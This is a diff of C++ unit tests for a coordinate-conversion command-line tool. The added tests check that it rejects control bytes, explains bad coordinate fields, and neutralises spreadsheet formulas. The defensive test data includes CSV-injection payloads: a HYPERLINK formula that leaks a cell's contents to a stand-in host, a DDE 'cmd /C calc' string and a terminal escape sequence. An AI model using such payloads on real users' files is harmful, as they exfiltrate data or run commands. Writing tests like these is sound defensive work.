@@ -149,13 +149,13 @@ std::string expectedLine(const std::string& echoedInputs, const Pair& p, const s
 }
 
 const Pair kTokyo{"35 39 31.04", "139 44 43.6", "0", "35.71006 N", "139.810697 E", "0"};
-const Pair kQuoted{"35,30", "139", "12.5", "35°39'31.04\"N", "139\r\n44 43.6", "100"};
+const Pair kQuoted{"35,30", "139", "12.5", "35°39'31.04\"N", "139 44 43.6", "100"};
 const Pair kSouthWest{"S 10 30", "W 20 15", "0", "-10.6", "-20.2", "1000"};
 const Pair kPlain{"35", "139", "0", "35.1", "139", "0"};
 const Pair kHeaderAsData{"lat1", "lon1", "h1", "lat2", "lon2", "h2"};
 
 // Byte-order mark, CRLF, header, comments, blank lines, quoted fields with a
-// comma, a doubled quote and a line break.
+// comma and a doubled quote.
 TEST(Cli, WritesWhatTheWindowShows)
 {
     const CliRun run = runCli({kData + "stations.csv"});
@@ -163,7 +163,7 @@ TEST(Cli, WritesWhatTheWindowShows)
     EXPECT_EQ(run.err, "");
     const std::string expected =
         kHeader + expectedLine("35 39 31.04,139 44 43.6,0,35.71006 N,139.810697 E,0", kTokyo) +
-        expectedLine("\"35,30\",139,12.5,\"35°39'31.04\"\"N\",\"139\r\n44 43.6\",100", kQuoted) +
+        expectedLine("\"35,30\",139,12.5,\"35°39'31.04\"\"N\",139 44 43.6,100", kQuoted) +
         expectedLine("S 10 30,W 20 15,0,-10.6,-20.2,1000", kSouthWest);
     EXPECT_EQ(run.out, expected);
 }
@@ -236,17 +236,120 @@ TEST(Cli, RecordErrorsAreNamedByLine)
     EXPECT_EQ(run.err,
               "vorkelan-cli: line 2: expected 6 fields, found 4\n"
               "vorkelan-cli: line 3: expected 6 fields, found 8\n"
-              "vorkelan-cli: line 4: expected 6 fields, found 5\n"
+              "vorkelan-cli: line 4: byte \\x0a is a control character\n"
               "vorkelan-cli: line 6: cannot read lat1 \"abc\"\n"
               "vorkelan-cli: line 6: cannot read lon2 \"xyz\"\n"
-              "vorkelan-cli: line 7: cannot compute\n");
+              "vorkelan-cli: line 7: lat1 \"1e308\" is outside ±90°\n"
+              "vorkelan-cli: line 9: lon1 \"lon1\" is marked north or south\n"
+              "vorkelan-cli: line 9: cannot read h1 \"h1\"\n"
+              "vorkelan-cli: line 9: lon2 \"lon2\" is marked north or south\n"
+              "vorkelan-cli: line 9: cannot read h2 \"h2\"\n");
     const std::string nineEmpty = ",,,,,,,,,\n";
     const std::string expected = kHeader + "35,139,0,35.1,,,,,,,,,,,\n" + "35,139,0,35.1,139,0" + nineEmpty +
-                                 "\"35\n30\",139,0,\"a,b\",x," + nineEmpty + "abc,139,0,35.1,xyz,0" + nineEmpty +
+                                 ",,,,," + nineEmpty + "abc,139,0,35.1,xyz,0" + nineEmpty +
                                  "1e308,139,0,35.1,139,0" + nineEmpty +
                                  expectedLine("35,139,0,35.1,139,0", kPlain) +
                                  expectedLine("lat1,lon1,h1,lat2,lon2,h2", kHeaderAsData);
     EXPECT_EQ(run.out, expected);
+}
+
+// Texts that cannot mean what they say are refused, each with a message
+// naming its column, its text and the reason, instead of giving a plausible
+// number; the record's fields are written back with empty results.
+TEST(Cli, RefusedTextsAreNamedWithTheReason)
+{
+    const struct {
+        std::string record;
+        std::string messages;
+    } cases[] = {
+        {"95,139,0,35,139,0", "lat1 \"95\" is outside ±90°"},
+        {"35,139,0,35-39-31,139,0", "lat2 \"35-39-31\" is outside ±90°"},
+        {"139.8 E,35.7,0,35,139,0", "lat1 \"139.8 E\" is marked east or west"},
+        {"35,139,0,35,35.7 N,0", "lon2 \"35.7 N\" is marked north or south"},
+        {"35,南139,0,35,139,0", "lon1 \"南139\" is marked north or south"},
+        {"35,139,25 m,35.1,139,0", "cannot read h1 \"25 m\""},
+        {"35,139,0,35.1,139,２５", "cannot read h2 \"２５\""},
+        {"W35,139,1O0,35.1,139,0", "lat1 \"W35\" is marked east or west\nvorkelan-cli: line 2: cannot read h1 \"1O0\""},
+        {"35,139,-7e6,36,140,-7e6", "cannot compute"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.record);
+        const CliRun run = runCli({}, "35,139,0,35.1,139,0\n" + c.record + "\n");
+        EXPECT_EQ(run.status, 1);
+        EXPECT_EQ(run.err, "vorkelan-cli: line 2: " + c.messages + "\n");
+        EXPECT_EQ(run.out, kHeader + expectedLine("35,139,0,35.1,139,0", kPlain) + c.record + ",,,,,,,,,\n");
+    }
+    // Empty heights are 0; the hemisphere words give the signs they stand for.
+    const CliRun words = runCli({}, "南緯34度41分8.3秒,西経135度30分6.2秒,,北緯34.7,東経135.6, \n");
+    EXPECT_EQ(words.status, 0);
+    EXPECT_EQ(words.out, kHeader + expectedLine("南緯34度41分8.3秒,西経135度30分6.2秒,,北緯34.7,東経135.6, ",
+                                                {"-34 41 8.3", "-135 30 6.2", "0", "34.7", "135.6", "0"}));
+}
+
+// A record holding a control byte is refused with a message naming its line
+// and the byte: the coordinate reading would take the byte for a separator
+// ("35\0.5" for 35°00′30″), and a terminal or a spreadsheet for a command.
+// None of its bytes reaches standard output. A tab is no control byte.
+TEST(Cli, RecordsWithControlBytesAreRefused)
+{
+    using namespace std::string_literals;
+    const struct {
+        const char* name;
+        std::string record;
+        const char* byte;
+    } cases[] = {
+        {"NUL inside a number", "35\0.5,139,0,35.1,139,0"s, "\\x00"},
+        {"escape sequence", "35,139\x1b[2J,0,35.1,139,0", "\\x1b"},
+        {"DEL", "35,139,0\x7f,35.1,139,0", "\\x7f"},
+        {"lone CR", "35,139,0,35.1\r5,139,0", "\\x0d"},
+        {"line break inside quotes", "\"35\n30\",139,0,35.1,139,0", "\\x0a"},
+        {"CR LF inside quotes", "35,\"139\r\n44 43.6\",0,35.1,139,0", "\\x0d"},
+        {"among the leading blanks", " \x01 35,139,0,35.1,139,0", "\\x01"},
+        {"in a field beyond the sixth", "35,139,0,35.1,139,0,\x1b", "\\x1b"},
+    };
+    const std::string good = "35,139,0,35.1,139,0";
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const CliRun run = runCli({}, c.record + "\r\n" + good + "\n");
+        EXPECT_EQ(run.status, 1);
+        EXPECT_EQ(run.err, std::string("vorkelan-cli: line 1: byte ") + c.byte + " is a control character\n");
+        EXPECT_EQ(run.out, kHeader + ",,,,,,,,,,,,,,\n" + expectedLine(good, kPlain));
+        EXPECT_EQ(runCli({"--report"}, c.record + "\n").out, "# line 1\n");
+    }
+    const CliRun tab = runCli({}, "35\t,139,0,35.1,139,0\n");
+    EXPECT_EQ(tab.status, 0);
+    EXPECT_EQ(tab.out, kHeader + expectedLine("35\t,139,0,35.1,139,0", kPlain));
+}
+
+// Fields echoed into the output that a spreadsheet would take for a formula
+// (and run) get an apostrophe in front, which makes them text there; a
+// signed number stays exactly as it is.
+TEST(Cli, FormulasAreWrittenAsText)
+{
+    const struct {
+        std::string field, written;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"@SUM(1)", "'@SUM(1)"},
+        {"-x", "'-x"},
+        {"+", "'+"},
+        {"\t=1", "'\t=1"},
+        {"-35.5", "-35.5"},
+        {"+35", "+35"},
+        {"-.5", "-.5"},
+        {"- 35", "- 35"},
+        {"35=", "35="},
+        {" =1", " =1"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.field);
+        const CliRun run = runCli({"--raw"}, csvField(c.field) + ",139,0,35.1,139,0\n");
+        const std::string line = run.out.substr(run.out.find('\n') + 1);
+        EXPECT_EQ(line.substr(0, c.written.size() + 1), c.written + ",") << line;
+        const CliRun forward = runCli({"--forward"}, "35,139,0,0,10," + csvField(c.field) + "\n");
+        EXPECT_NE(forward.out.find(",0,10," + c.written + ","), std::string::npos) << forward.out;
+    }
 }
 
 TEST(Cli, HeightOverflowingInTheUnitCannotBeComputed)
@@ -608,8 +711,8 @@ TEST(Cli, OutOfMemoryIsAFailedRun)
 // cannot reset or rewrite the user's terminal.
 TEST(Cli, ControlCharactersInMessagesAreShownAsEscapes)
 {
-    const CliRun run = runCli({}, "\"a\x1b" "c\x7f\x01\r\n\t\"\"\",1,0,2,3,0\n");
-    EXPECT_EQ(run.err, "vorkelan-cli: line 1: cannot read lat1 \"a\\x1bc\\x7f\\x01\\r\\n\\x09\"\"\"\n");
+    const CliRun run = runCli({}, "\"a\tc\"\"\",1,0,2,3,0\n");
+    EXPECT_EQ(run.err, "vorkelan-cli: line 1: cannot read lat1 \"a\\x09c\"\"\"\n");
     const CliRun usage = runCli({"--unit", "\x1b[2J"});
     EXPECT_EQ(usage.err, "vorkelan-cli: unknown unit \"\\x1b[2J\"\n");
     const CliRun file = runCli({kData + "no_such\x1b" "c.csv"});
@@ -639,18 +742,18 @@ TEST(Cli, EmptyInputGivesTheHeaderOnly)
     }
 }
 
-// Line structure: a lone CR inside a field and at its start (where it keeps a
-// following quote from opening a quoted field), text after a closing quote,
-// a quote inside an unquoted field, an unterminated quoted field that runs
-// to the end of an input without a last line end.
+// Line structure: a blank at a field's start (where it keeps a following
+// quote from opening a quoted field), text after a closing quote, a quote
+// inside an unquoted field, an unterminated quoted field that runs to the
+// end of an input without a last line end.
 TEST(Cli, LenientCsvCorners)
 {
-    const CliRun run = runCli({}, "35,139,0,35.1,\r\"139\",0\r\n\"35\"x,1\"2,\"3\r4\",4,5,\"6\n7");
+    const CliRun run = runCli({}, "35,139,0,35.1, \"139\",0\r\n\"35\"x,1\"2,4,\"3,4\",5,\"67");
     EXPECT_EQ(run.status, 0);
     EXPECT_EQ(run.err, "");
     EXPECT_EQ(run.out, kHeader +
-                           expectedLine("35,139,0,35.1,\"\r\"\"139\"\"\",0", {"35", "139", "0", "35.1", "\r\"139\"", "0"}) +
-                           expectedLine("35x,\"1\"\"2\",\"3\r4\",4,5,\"6\n7\"", {"35x", "1\"2", "3\r4", "4", "5", "6\n7"}));
+                           expectedLine("35,139,0,35.1,\" \"\"139\"\"\",0", {"35", "139", "0", "35.1", " \"139\"", "0"}) +
+                           expectedLine("35x,\"1\"\"2\",4,\"3,4\",5,67", {"35x", "1\"2", "4", "3,4", "5", "67"}));
 }
 
 // Several threads work on blocks of records at once, yet standard output,
@@ -940,6 +1043,11 @@ TEST(CliForward, RecordErrorsNameTheColumnAndTheReason)
         {"--forward-space", "35,139,0,0,90,-0.5", "distance \"-0.5\" is negative"},
         {"--forward-space", "35,139,0,0,90,\"1,5\"", "cannot read distance \"1,5\""},
         {"--forward-space", "35,139,0,0,90,10,7", "expected 6 fields, found 7"},
+        {"--forward", "35,139,25 m,0,10,0", "cannot read h1 \"25 m\""},
+        {"--forward", "35,139,0,0,10,12.5m", "cannot read h2 \"12.5m\""},
+        {"--forward", "139.8 E,35,0,0,10,0", "lat1 \"139.8 E\" is marked east or west"},
+        {"--forward-space", "35,35.7 N,0,0,90,10", "lon1 \"35.7 N\" is marked north or south"},
+        {"--forward-space", "35,139,1O0,0,90,10", "cannot read h1 \"1O0\""},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.record);
@@ -1061,6 +1169,8 @@ TEST(CliEncoding, Utf16InputIsRefused)
     const Case cases[] = {
         {"little-endian", {}, le, "vorkelan-cli: cannot read standard input" + message},
         {"big-endian", {"--jobs", "2"}, be, "vorkelan-cli: cannot read standard input" + message},
+        {"little-endian without its mark", {}, le.substr(2), "vorkelan-cli: cannot read standard input" + message},
+        {"big-endian without its mark", {"--forward"}, be.substr(2), "vorkelan-cli: cannot read standard input" + message},
         {"told CP932", {"--input-encoding", "cp932", "--forward"}, le, "vorkelan-cli: cannot read standard input" + message},
         {"told UTF-8, a file", {"--input-encoding", "utf-8", path}, "", "vorkelan-cli: cannot read \"" + path + "\"" + message},
     };
